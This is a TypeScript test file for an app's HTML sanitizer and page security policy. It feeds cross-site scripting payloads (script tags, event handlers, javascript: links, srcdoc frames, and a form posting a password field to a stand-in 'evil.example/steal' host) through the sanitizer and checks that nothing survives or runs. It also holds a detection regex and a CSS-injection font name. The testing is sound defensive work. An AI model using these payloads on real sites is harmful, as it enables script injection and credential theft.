import createDOMPurify from 'dompurify';
import { JSDOM } from 'jsdom';

import { FRAME_BASE, buildFrameDocument } from '../WebView/frame';
import { PAGE_SCRIPTS, pagePolicy, pageStyle, wrapFrameHtml, wrapViewHtml } from './pageHtml';
import { PAGE_SCRIPT_HASHES } from './pageScriptHashes';
import { PURIFY_SOURCE } from './purifySource';
import { sanitizeHtml } from './sanitizeHtml.web';
import { purifySource, scriptHash } from '../../../../scripts/page-scripts';

// Each payload would set `window.ran`, open, navigate or post if anything of it survived.
const HOSTILE: [string, string][] = [
  ['script', '<p>Duties</p><script>window.ran = 1</script>'],
  ['event handler', '<img src="x" onerror="window.ran = 1"><b onclick="window.ran = 1">Bold</b>'],
  ['javascript: link', '<a href="javascript:window.ran=1">Apply</a>'],
  ['javascript: frame', '<iframe src="javascript:parent.ran=1"></iframe>'],
  ['srcdoc frame', '<iframe srcdoc="<script>parent.ran=1</script>"></iframe>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['form', '<form action="https://evil.example/steal"><input name="pwd"><button>Send</button></form>'],
  [
    'svg',
    '<svg><script>window.ran=1</script><animate onbegin="window.ran=1"/><a xlink:href="javascript:1">x</a></svg>',
  ],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
  ],
  ['base', '<base href="https://evil.example/"><a href="/jobs">Jobs</a>'],
  ['broken markup', '<p><img src=x onerror=window.ran=1//<scr<script>ipt>window.ran=1</script>'],
];

/**
 * Matches markup and not plain words: an event handler, for example, counts only as white space,
 * 'on', a name and an equals sign.
 */
const FORBIDDEN =
  /<script|\son\w+=|javascript:|<iframe|<meta|<form|<input|<button|<object|<embed|<base|srcdoc/i;

/**
 * Compared character by character with the sanitized result, so it must be written just as a DOM
 * serializes it, with double quotes and no closing slash on img.
 */
const FORMATTING =
  '<h2>Role</h2><p>Work <b>hard</b>, <em>well</em>.</p><ul><li>One</li></ul>' +
  '<a href="https://example.com/more">More</a> <a href="mailto:jobs@example.com">Mail</a><img src="https://example.com/logo.png">';

/** The phone's page run in a DOM (which, unlike a browser, keeps no policy): what it shows, and whether anything ran. */
function runViewPage(html: string) {
  // Inline scripts run while the page is parsed, so the sanitized content is in place when the
  // constructor returns.
  const dom = new JSDOM(wrapViewHtml(html), { runScripts: 'dangerously' });
  const window = dom.window as unknown as { ran?: number; document: Document };
  const seen = { shown: window.document.getElementById('page-content')?.innerHTML ?? '', ran: window.ran };
  // Closing the window also stops its timers, such as the height script's delayed second report.
  dom.window.close();
  return seen;
}

/**
 * DOMPurify needs a window to work with; this empty one is used for the sanitizeHtml route, while
 * the phone page makes its own instance.
 */
const purifier = createDOMPurify(new JSDOM('').window as unknown as Window & typeof globalThis);

describe('sanitized pages', () => {
  it.each(HOSTILE)('drop the %s, in the app and in the phone page', (_kind, html) => {
    const clean = sanitizeHtml(html, purifier);
    expect(clean).not.toMatch(FORBIDDEN);
    const view = runViewPage(html);
    expect(view.shown).not.toMatch(FORBIDDEN);
    expect(view.ran).toBeUndefined();
  });

  it('keep the formatting, pictures and links', () => {
    expect(sanitizeHtml(FORMATTING, purifier)).toBe(FORMATTING);
    expect(runViewPage(FORMATTING).shown).toBe(FORMATTING);
  });

  it('keep a text that closes the data element as text', () => {
    const view = runViewPage('</script><script>window.ran = 1</script><p>a &amp; b</p>');
    expect(view.ran).toBeUndefined();
    expect(view.shown).toBe('<p>a &amp; b</p>');
  });

  it('show nothing where no sanitizer can run', () => {
    // The stub's sanitize would return a script element, so an empty result proves that it was not
    // used.
    expect(
      sanitizeHtml('<p>x</p>', { isSupported: false, sanitize: () => '<script></script>' } as never),
    ).toBe('');
  });
});

describe('page policy', () => {
  it('holds the current hash of each of our scripts and the installed sanitizer', () => {
    // On a failure: npx tsx scripts/page-scripts.ts
    expect(PURIFY_SOURCE).toBe(purifySource());
    // A browser refuses an inline script whose hash is not in the policy, so after any edit to a
    // script the hashes must be made anew, or the page stays blank or reports no height. The name
    // is in the compared pair so that a failure tells which script it was.
    for (const [name, code] of Object.entries(PAGE_SCRIPTS))
      expect([name, PAGE_SCRIPT_HASHES[name as keyof typeof PAGE_SCRIPTS]]).toEqual([name, scriptHash(code)]);
  });

  it('lets only the named scripts run and no form post or frame', () => {
    const policy = pagePolicy(['bridge', 'frameHeight']);
    expect(policy).toContain(
      `script-src '${PAGE_SCRIPT_HASHES.bridge}' '${PAGE_SCRIPT_HASHES.frameHeight}';`,
    );
    expect(policy).toContain("form-action 'none'");
    expect(policy).toContain("frame-src 'none'");
    expect(pagePolicy([])).toContain("script-src 'none'");
    // The web frame's base, and no other.
    expect(policy).toMatch(/base-uri about:(;|$)/);
  });

  it('is the first thing in the head after the frame base, with the viewport, the style and the height script', () => {
    const page = buildFrameDocument(wrapFrameHtml('<p>Job</p>', 'p{color:red}'));
    expect(page.indexOf(FRAME_BASE)).toBeGreaterThan(page.indexOf('<head>'));
    expect(page.indexOf(FRAME_BASE)).toBeLessThan(page.indexOf('Content-Security-Policy'));
    expect(page.indexOf('Content-Security-Policy')).toBeLessThan(page.indexOf('<style>'));
    expect(page).toContain('width=device-width, initial-scale=1');
    expect(page).toContain('<style>p{color:red}</style>');
    expect(page).toContain(`<script>${PAGE_SCRIPTS.frameHeight}</script>`);
    expect(wrapFrameHtml('<p>Job</p>', '', false)).not.toContain('<script');
  });
});

describe('page style', () => {
  it.each<[string, string | undefined, string]>([
    ['no font: Arial', undefined, 'font-family:Arial, sans-serif;'],
    ["the deployment's font first", 'Open Sans', 'font-family:"Open Sans", Arial, sans-serif;'],
    [
      'a font name cannot close the rule',
      'x;}body{display:none',
      'font-family:"xbodydisplaynone", Arial, sans-serif;',
    ],
  ])('%s', (_, font, family) => {
    const style = pageStyle(font);
    expect(style).toContain(family);
    expect(style.match(/[{}]/g)).toEqual(['{', '}']);
  });
});
